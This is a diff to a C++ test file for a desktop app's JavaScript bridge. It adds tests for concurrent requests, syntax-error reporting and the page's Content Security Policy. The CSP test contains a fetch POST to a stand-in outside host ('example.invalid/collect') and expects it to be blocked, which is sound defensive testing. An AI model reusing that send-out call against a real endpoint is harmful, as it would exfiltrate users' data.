@@ -2,7 +2,9 @@
 // replies, the timeout, and the checks that keep other programs out.
 #include <gtest/gtest.h>
 
+#include <mutex>
 #include <thread>
+#include <vector>
 
 #include "e2e/harness.h"
 
@@ -70,10 +72,9 @@ TEST(Bridge, InvokeGoesThroughThePageAndReportsCommandErrors) {
 }
 
 TEST(Bridge, TutorialBridgeResultIsLoggedAndFillsTheSlot) {
-  // The command's data and then the script's own report both land in the one slot; which of
-  // the two the waiting request takes depends on timing, as with any two answers in flight.
+  // The command only logs now: the request gets its own script's answer, the ok object.
   const Json reply = app().invoke("tutorial_bridge_result", {{"data", "\"handed over\""}});
-  EXPECT_TRUE(reply == "handed over" || reply == (Json{{"ok", true}})) << reply;
+  EXPECT_EQ(reply, (Json{{"ok", true}})) << reply;
   EXPECT_NE(app().stderr_text().find("[tutorial-ipc] Got result: \"handed over\"..."),
             std::string::npos);
   // Once the late answer has arrived, the next request clears it and gets its own.
@@ -91,6 +92,67 @@ TEST(Bridge, APageThatNeverAnswersTimesOutAndTheNextRequestIsServed) {
   EXPECT_LT(waited, 20s);
   EXPECT_EQ(c.request(R"({"type":"ping"})"), R"({"ok":true})");
   EXPECT_EQ(c.request(R"({"type":"eval","js":"return 'next'"})"), "\"next\"");
+}
+
+TEST(Bridge, ClientsAskingAtOnceEachGetTheirOwnAnswer) {
+  constexpr int kClients = 6, kRounds = 4;
+  std::vector<std::thread> threads;
+  std::mutex m;
+  std::vector<std::string> wrong;
+  int right = 0;
+  for (int k = 0; k < kClients; ++k) {
+    threads.emplace_back([&, k] {
+      e2e::Client c(app().port());
+      for (int round = 0; round < kRounds; ++round) {
+        const std::string mine = "client " + std::to_string(k) + " round " + std::to_string(round);
+        // Answers come back in a shuffled order: each waits a random time first.
+        const std::string js = "await new Promise(r => setTimeout(r, Math.random() * 120));"
+                               "return '" + mine + "'";
+        const auto reply = c.request(Json{{"type", "eval"}, {"js", js}}.dump());
+        std::lock_guard lock(m);
+        if (reply == Json(mine).dump()) {
+          ++right;
+        } else {
+          wrong.push_back(mine + " got " + reply.value_or("nothing"));
+        }
+      }
+    });
+  }
+  for (auto& t : threads) t.join();
+  EXPECT_EQ(right, kClients * kRounds);
+  EXPECT_EQ(wrong, std::vector<std::string>{});
+}
+
+TEST(Bridge, AScriptThatDoesNotParseIsReportedAtOnce) {
+  e2e::Client c(app().port());
+  for (const char* js : {"return (", "}{", "let let = 1"}) {
+    const auto start = std::chrono::steady_clock::now();
+    const auto reply = c.request(Json{{"type", "eval"}, {"js", js}}.dump(), 30s);
+    ASSERT_TRUE(reply) << js;
+    EXPECT_LT(std::chrono::steady_clock::now() - start, 3s) << js;
+    const Json v = Json::parse(*reply);
+    ASSERT_TRUE(v.is_object() && v.size() == 1 && v.contains("__error")) << *reply;
+    EXPECT_NE(v.at("__error").get<std::string>().find("SyntaxError"), std::string::npos) << *reply;
+  }
+  EXPECT_EQ(c.request(R"({"type":"eval","js":"return 'next'"})"), "\"next\"");
+}
+
+TEST(Bridge, PageConnectsOnlyToItselfAndTheProductSite) {
+  const Json r = app().eval(R"(
+    let violated = null;
+    document.addEventListener('securitypolicyviolation', (e) => { violated = e.violatedDirective; });
+    let outcome;
+    try { await fetch('https://example.invalid/collect', {method: 'POST', body: 'x'}); outcome = 'sent'; }
+    catch (e) { outcome = 'refused'; }
+    await new Promise(r => setTimeout(r, 100));
+    const own = await fetch('vellumark://app/index.html');
+    return [outcome, violated, own.status];)");
+  EXPECT_EQ(r, (Json{"refused", "connect-src", 200}));
+  EXPECT_NE(app().eval("return document.querySelector('meta[http-equiv=\"Content-Security-Policy\"]')"
+                       "?.content ?? ''")
+                .get<std::string>()
+                .find("connect-src 'self' https://vellumark.app"),
+            std::string::npos);
 }
 
 TEST(Bridge, AnHttpRequestIsCutOffBeforeItsBodyRuns) {
